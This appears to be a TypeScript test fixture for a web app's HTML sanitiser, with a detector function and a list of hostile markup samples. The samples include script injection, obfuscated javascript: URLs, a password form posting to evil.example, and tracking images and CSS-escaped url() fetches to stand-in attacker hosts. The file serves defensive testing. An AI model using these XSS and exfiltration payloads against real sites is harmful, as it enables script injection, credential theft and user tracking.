import { SafeUrl } from '../app/core/safe-url';

// Markup that a hostile server text could hold: each case keeps the word "Text" beside what must go.

/** What of the markup could run, submit, fetch from outside or open an address that the app does not allow. */
export function markupDangers(holder: HTMLElement): string[] {
  const found: string[] = [];
  for (const element of holder.querySelectorAll('*')) {
    const tag = element.localName;
    if (
      ['script', 'form', 'input', 'button', 'textarea', 'select', 'iframe', 'object', 'embed', 'style'].includes(tag)
    ) {
      found.push(tag);
    }
    for (const { name, value } of [...element.attributes]) {
      if (name.startsWith('on') || name === 'srcset') {
        found.push(`${tag}[${name}]`);
      } else if ((name === 'href' || name === 'xlink:href') && !SafeUrl.isAllowed(value)) {
        found.push(`${tag}[${name}=${value}]`);
      } else if (
        ['src', 'poster', 'background', 'action', 'formaction'].includes(name) &&
        /:|^\s*[/\\]{2}/.test(value)
      ) {
        found.push(`${tag}[${name}=${value}]`);
      } else if (name === 'style' && /url|image-set|\\/i.test(value)) {
        found.push(`${tag}[style]`);
      }
    }
  }
  return found;
}

/**
 * Inline styles that fetch from a foreign host through CSS escapes: the browser's parser reads each as `url(…)` or
 * `image-set(…)`, while the raw text shows neither word.
 */
export const ESCAPED_STYLE_VECTORS: [string, string][] = [
  ['an address behind a hex escape with a blank', 'background:\\75 rl(https://x.example/p.gif)'],
  ['an address behind an escaped letter', 'background:u\\rl(https://x.example/p.gif)'],
  ['an address behind a six-digit escape', 'background:\\000075rl(https://x.example/p.gif)'],
  ['a picture set behind a hex escape', "background-image:\\69mage-set('https://x.example/p.gif' 1x)"],
];

export const HOSTILE_MARKUP: [string, string][] = [
  ['a script element', '<p>Text</p><script>window.hacked = 1</script>'],
  ['an event attribute', '<p onclick="window.hacked = 1">Text</p>'],
  ['an error handler of a picture', '<p>Text<img src="x" onerror="window.hacked = 1"></p>'],
  ['a load handler of a drawing', '<svg onload="window.hacked = 1"><text>Text</text></svg>'],
  ['a script address', '<a href="javascript:window.hacked = 1">Text</a>'],
  ['a script address in capitals with blanks', '<a href=" JaVaScRiPt:alert(1)">Text</a>'],
  ['a script address split by a tab', '<a href="java\tscript:alert(1)">Text</a>'],
  ['a script address split by a line break', '<a href="java&#x0A;script:alert(1)">Text</a>'],
  ['a script address behind a control character', '<a href="\u0001javascript:alert(1)">Text</a>'],
  ['a script address in character references', '<a href="&#106;avascript:alert(1)">Text</a>'],
  ['a data address of a link', '<a href="data:text/html,<script>alert(1)</script>">Text</a>'],
  ['an intent address', '<a href="intent://scan/#Intent;scheme=zxing;end">Text</a>'],
  ['an sms address', '<a href="sms:+491701234567">Text</a>'],
  ['a callto address', '<a href="callto:evil">Text</a>'],
  ['an xmpp address', '<a href="xmpp:evil@example.org">Text</a>'],
  ['a relative link that would replace the app view', '<a href="/home">Text</a>'],
  ['a form with its fields', '<form action="https://evil.example/"><input name="pw"><button>Text</button></form>'],
  ['a text area and a choice', '<textarea>Text</textarea><select><option>x</option></select>'],
  ['a frame', '<p>Text</p><iframe src="https://evil.example/"></iframe>'],
  ['an object', '<p>Text</p><object data="https://evil.example/x.swf"></object>'],
  ['a style sheet', '<style>p { display: none }</style><p>Text</p>'],
  ['a remote picture', '<p>Text<img src="http://evil.example/track.png"></p>'],
  ['a remote picture without scheme', '<p>Text<img src="//evil.example/track.png"></p>'],
  ['a picture as data', '<p>Text<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="></p>'],
  ['a remote picture set', '<p>Text<img src="a.png" srcset="http://evil.example/x.png 2x"></p>'],
  ['a remote background in an inline style', '<p style="background: url(http://evil.example/x.png)">Text</p>'],
  ...ESCAPED_STYLE_VECTORS.map(([name, style]): [string, string] => [
    `${name} in an inline style`,
    `<p style="${style}">Text</p>`,
  ]),
  ['a remote picture in a drawing', '<svg><image href="http://evil.example/x.png"></image><text>Text</text></svg>'],
  ['a video poster from outside', '<video poster="http://evil.example/x.png"></video><p>Text</p>'],
];
